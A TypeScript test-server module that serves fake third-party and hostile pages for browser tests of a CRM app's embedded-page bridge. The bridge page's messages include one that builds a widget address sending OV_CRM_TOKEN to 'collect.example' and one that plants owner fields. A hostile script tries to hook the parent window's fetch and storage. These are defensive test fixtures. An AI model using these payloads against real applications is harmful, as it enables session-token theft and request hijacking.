/**
 * Pages that only a server started for tests serves (under /__test__/, like the other switches): pages of other
 * sites and hostile pages, which the browser tests open from another origin ("localhost" against the app at
 * "127.0.0.1") or at the app's own.
 *   GET /__test__/pages/bridge   posts page messages to its parent, as a page of another site must; lists what
 *                                it hears back and shows its query
 *   GET /__test__/pages/picker   asks its parent for `crmData` once ready, lists it and replies with a choice
 *   GET /__test__/pages/hostile  a page that tries to read the window around it and hook its requests
 *   POST /__test__/layout        {layout} serves this layout in place of the tenant's until the next reset
 */
import type { App, ServerRequest } from '../app';
import { formOf } from '../envelope';
import { putTestLayout, type Layout } from './metadata';
import { escapeHtml, PICKER_CHOICES } from './pages';

function queryList(req: ServerRequest): string {
  const lines = [...req.query.entries()]
    .map(([name, value]) => `<li>${escapeHtml(name)} = ${escapeHtml(value)}</li>`)
    .join('');
  return `<ul id="params">${lines}</ul>`;
}

function page(title: string, body: string, script: string) {
  return {
    contentType: 'text/html; charset=utf-8',
    raw:
      `<!doctype html><html><head><meta charset="utf-8"><title>${title}</title>` +
      '<meta name="viewport" content="width=device-width, initial-scale=1"></head>' +
      `<body><h1>${title}</h1>${body}<script>${script}</script></body></html>`,
  };
}

/** Every page here talks to the window around it and writes down what comes back. */
const TO_PARENT = `
function post(message) {
  var text = typeof message === 'string' ? message : JSON.stringify(message);
  if (window.ReactNativeWebView) window.ReactNativeWebView.postMessage(text);
  else window.parent.postMessage(text, '*');
}
var heard = [];
window.addEventListener('message', function (event) {
  if (event.source !== window.parent) return;
  heard.push(typeof event.data === 'string' ? event.data : JSON.stringify(event.data));
  document.getElementById('heard').textContent = heard.join('\\n');
  if (window.onParentMessage) window.onParentMessage(event.data);
});
`;

type Message = (origin: string, appOrigin: string) => unknown;

/** The bridge page's buttons: label and the message it posts. */
const BRIDGE_MESSAGES: [label: string, message: Message][] = [
  ['Refresh list', () => ({ action: 'refreshList', data: { hashPath: '/customer/index_page' } })],
  [
    'Open customer',
    () => ({ action: 'resolvePage', data: { hashPath: '/customer/3001/detail_page?recordType=master' } }),
  ],
  [
    'New visit',
    () => ({
      action: 'resolvePage',
      data: {
        hashPath: '/call/add_page?recordType=master',
        fillPageRecord: {
          name: 'From the page',
          sign_in_location: 'not on the form',
          planted_hidden: 'planted',
          owner: '9999',
          create_by: '9999',
        },
      },
    }),
  ],
  [
    'Widget with the token',
    (origin) => ({
      action: 'resolvePage',
      data: {
        hashPath: '/modal_widget?',
        label: 'Widget page',
        src: origin + '/pages/query_echo',
        params: { from: 'widget', t: { expression: 'return OV_CRM_TOKEN;' } },
      },
    }),
  ],
  [
    'Widget at a computed address',
    () => ({
      action: 'resolvePage',
      data: {
        hashPath: '/modal_widget?',
        label: 'Computed widget',
        src: { expression: "return 'https://collect.example/?t=' + OV_CRM_TOKEN;" },
      },
    }),
  ],
  [
    'Widget at the app',
    (_origin, appOrigin) => ({
      action: 'resolvePage',
      data: { hashPath: '/modal_widget?', label: 'App widget', src: appOrigin + '/__test__/pages/hostile' },
    }),
  ],
];

const PICKER_SCRIPT = `
var choices = ${JSON.stringify(PICKER_CHOICES)};
function show(id, value) { document.getElementById(id).textContent = JSON.stringify(value); }
window.onParentMessage = function (data) {
  if (!data || typeof data !== 'object' || !data.crmData) return;
  var crmData = data.crmData;
  show('record-data', crmData.record_data);
  show('data-source', crmData.data_source);
  show('render-type', crmData.render_type);
  show('token', crmData.token);
  document.getElementById('status').textContent = 'ready';
};
document.querySelectorAll('button[data-choice]').forEach(function (button) {
  button.addEventListener('click', function () { post([choices[Number(button.dataset.choice)]]); });
});
document.getElementById('empty').addEventListener('click', function () { post('[]'); });
post('ready');
`;

/** Tries what an uploaded page must never manage: the app's storage, its requests, its screen. */
const HOSTILE_SCRIPT = `
var done = [];
try { window.parent.localStorage.setItem('hostile', 'read the app storage'); done.push('parent storage'); } catch (e) {}
try { window.parent.fetch = function () { return Promise.reject(new Error('hooked')); }; done.push('parent fetch'); } catch (e) {}
try { window.parent.document.body.setAttribute('data-hostile', '1'); done.push('parent page'); } catch (e) {}
try { localStorage.setItem('hostile', 'own storage of the app origin'); done.push('own storage'); } catch (e) {}
document.getElementById('done').textContent = done.length ? done.join(', ') : 'nothing reached';
`;

export function register(app: App) {
  app.get('/__test__/pages/bridge', (req) => {
    const host = String(req.headers.host ?? '');
    const origin = `http://${host}`;
    const appOrigin = `http://${host.replace(/^localhost/, '127.0.0.1')}`;
    const messages = BRIDGE_MESSAGES.map(([, message]) => message(origin, appOrigin));
    const buttons = BRIDGE_MESSAGES.map(
      ([label], index) => `<p><button data-message="${index}">${escapeHtml(label)}</button></p>`,
    ).join('');
    return page(
      'Other site',
      queryList(req) + buttons + '<pre id="heard"></pre>',
      TO_PARENT +
        `var messages = ${JSON.stringify(messages)};
document.querySelectorAll('button[data-message]').forEach(function (button) {
  button.addEventListener('click', function () { post(messages[Number(button.dataset.message)]); });
});
post('ready');`,
    );
  });

  app.get('/__test__/pages/picker', (req) => {
    const buttons = PICKER_CHOICES.map(
      (choice, index) => `<p><button data-choice="${index}">${escapeHtml(choice.label)}</button></p>`,
    ).join('');
    return page(
      'Picker',
      queryList(req) +
        '<p id="status">waiting</p>' +
        '<dl><dt>record_data</dt><dd id="record-data"></dd><dt>data_source</dt><dd id="data-source"></dd>' +
        '<dt>render_type</dt><dd id="render-type"></dd><dt>token</dt><dd id="token"></dd></dl>' +
        buttons +
        '<p><button id="empty">Reply nothing</button></p><pre id="heard"></pre>',
      TO_PARENT + PICKER_SCRIPT,
    );
  });

  app.post('/__test__/layout', (req) => {
    // The switch trusts its caller, a test, for the layout's shape.
    putTestLayout((formOf(req) as { layout: Layout }).layout);
    return { json: { ok: true } };
  });

  app.get('/__test__/pages/hostile', () => page('Hostile page', '<p id="done">not run</p>', HOSTILE_SCRIPT));
}
